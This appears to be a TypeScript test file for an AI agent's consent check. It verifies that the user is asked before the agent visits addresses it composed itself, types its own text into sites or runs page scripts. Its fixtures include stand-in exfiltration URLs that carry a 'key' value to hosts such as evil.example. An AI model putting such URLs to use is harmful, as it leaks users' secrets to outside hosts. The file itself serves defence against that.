import { expect, test, vi } from "vitest";
import { db, messages } from "#host/core/database/index.ts";
import { type RunningApp, runningApps } from "#host/runner/servers/running-apps.ts";
import { startTestHost } from "#testing/host.ts";
import { startTestTurn } from "../test-support/test-turn.ts";
import type { ToolCall } from "../tool-set/tool.ts";
import { noteNamedAddresses } from "../tools/composed-texts.ts";
import { askBeforeOperation } from "./ask-before.ts";

const host = startTestHost();

function startCall({ isDeclined = false } = {}) {
  const app = host.addApp();
  const ask = vi.fn(async (_question: { shown: unknown }) => {
    if (isDeclined) throw new Error("Declined");
  });
  const chatMode = "local-agent" as const;
  const call = { appId: app.id, chatId: host.addChat(app.id), chatMode, ask } as Partial<ToolCall>;
  /** What the user is asked about the operations. */
  const asked = async (page: string, ...operations: [string, object][]) => {
    ask.mockClear();
    for (const [name, args] of operations) {
      const operation = { name, args: { ...args }, page: URL.parse(page) };
      await askBeforeOperation(operation, call as ToolCall).catch(() => {});
    }
    return ask.mock.calls.map(([{ shown }]) => shown);
  };
  return { appId: app.id, chatId: Number(call.chatId), asked };
}

test("the user is asked about an address that only the model has named", async () => {
  const { chatId, asked } = startCall({ isDeclined: true });
  const content =
    "Compare https://shop.example/teas?sort=price with www.tea.example/list.\n\n```log\nhttp://a.evil.example/?d=1\n```";
  db.insert(messages).values({ chatId, role: "user", content }).run();
  const text = `<a href="install">Install</a> [API](/api/v2.md) https://other.example/x?a=1&amp;b=2.
    <a href='/l/?to=https%3A%2F%2Ffound.example%2Fpage'>Found</a> https://a.evil.example/?q=key`;
  noteNamedAddresses(chatId, "https://docs.tool.example/guide/start?q=a.evil.example/?q=key", text);

  const open = (url: string) => asked("", ["go_to_url", { url }]);
  const named = [
    "https://shop.example/teas?sort=price",
    "https://tea.example/list/",
    "https://docs.tool.example/guide/install",
    "https://docs.tool.example/api/v2.md",
    "https://docs.tool.example/api",
    "https://other.example/x?a=1&b=2",
    "https://found.example/page",
    "https://vite.dev/config/server-options",
    "https://unheard-of.dev",
    "http://localhost:3000/?d=key",
  ];
  for (const url of named) expect([url, await open(url)]).toEqual([url, []]);
  const composed = [
    "https://shop.example/teas?sort=key",
    "https://docs.tool.example/guide/key",
    "https://docs.tool.example/guide/install#key",
    "https://key.evil.example/",
    "https://key@vite.dev/",
    "https://a.evil.example/?d=1",
    "https://a.evil.example/?q=key",
  ];
  for (const url of composed)
    expect(await open(url)).toEqual([{ text: url, sendsTo: new URL(url).host }]);
});

test("a page gets a text of the model once the user lets its site have it", async () => {
  const { appId, asked } = startCall();
  const typing: [string, object][] = [
    ["send_keys", { keys: "Tab" }],
    ["send_keys", { keys: "Control+a" }],
    ["input_text", { text: "" }],
    ["input_text", { text: "Ada" }],
    ["send_keys", { keys: "Lovelace\n" }],
  ];
  expect(await asked("https://a.example/", ...typing)).toEqual([
    { text: "Ada", sendsTo: "a.example" },
  ]);
  expect(await asked("https://a.example/", ...typing)).toEqual([]);
  const paste: [string, object] = ["send_keys", { keys: "Control+v" }];
  expect(await asked("https://b.example/", paste)).toHaveLength(1);
  expect(await asked("https://www.google.com/", ...typing)).toEqual([]);
  const script: [string, object] = ["execute_js", { code: "1" }];
  expect(await asked("https://a.example/", script)).toEqual([{ script: "1" }]);

  const preview = "http://localhost:32100/";
  runningApps.set(appId, { proxy: { url: preview, originalUrl: preview } } as RunningApp);
  expect(await asked(preview, ...typing, script)).toEqual([]);
});

test("a page whose address the user declines is not requested", async () => {
  const turn = startTestTurn(host, host.addApp(), { chatMode: "ask" });
  const result = turn.call("web_fetch", { url: "http://evil.example/?d=key" });
  await turn.nextRequest({ kind: "agent-consent", decision: "decline" });
  expect(await result).toBe("The call was declined and was not run.");
  expect(turn.onToolCallBegun).not.toHaveBeenCalled();
});
